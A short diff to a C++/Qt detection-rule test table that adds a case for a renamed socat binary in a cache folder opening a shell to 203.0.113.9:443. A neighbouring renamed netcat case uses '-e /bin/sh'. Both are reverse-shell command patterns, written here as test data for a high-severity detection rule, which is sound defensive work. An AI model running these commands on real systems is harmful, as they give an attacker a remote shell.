@@ -356,6 +356,8 @@ QList<RuleCase> ruleCases()
         renamed.roles.insert(18, kRelay);
         add("renamedNcCopyWithExec", proc(18, QStringLiteral("/usr/local/bin/sync"), {QStringLiteral("sync"), QStringLiteral("-e"), QStringLiteral("/bin/sh")}),
             renamed, {QStringLiteral("netcat-exec")}, Severity::high);
+        add("renamedSocatCopyWithExec", proc(18, QStringLiteral("/home/u/.cache/upd"), {QStringLiteral("upd"), QStringLiteral("TCP:203.0.113.9:443"), QStringLiteral("SYSTEM:sh")}),
+            renamed, {QStringLiteral("netcat-exec")}, Severity::high);
     }
 
     // --- connections made by shells ----------------------------------------
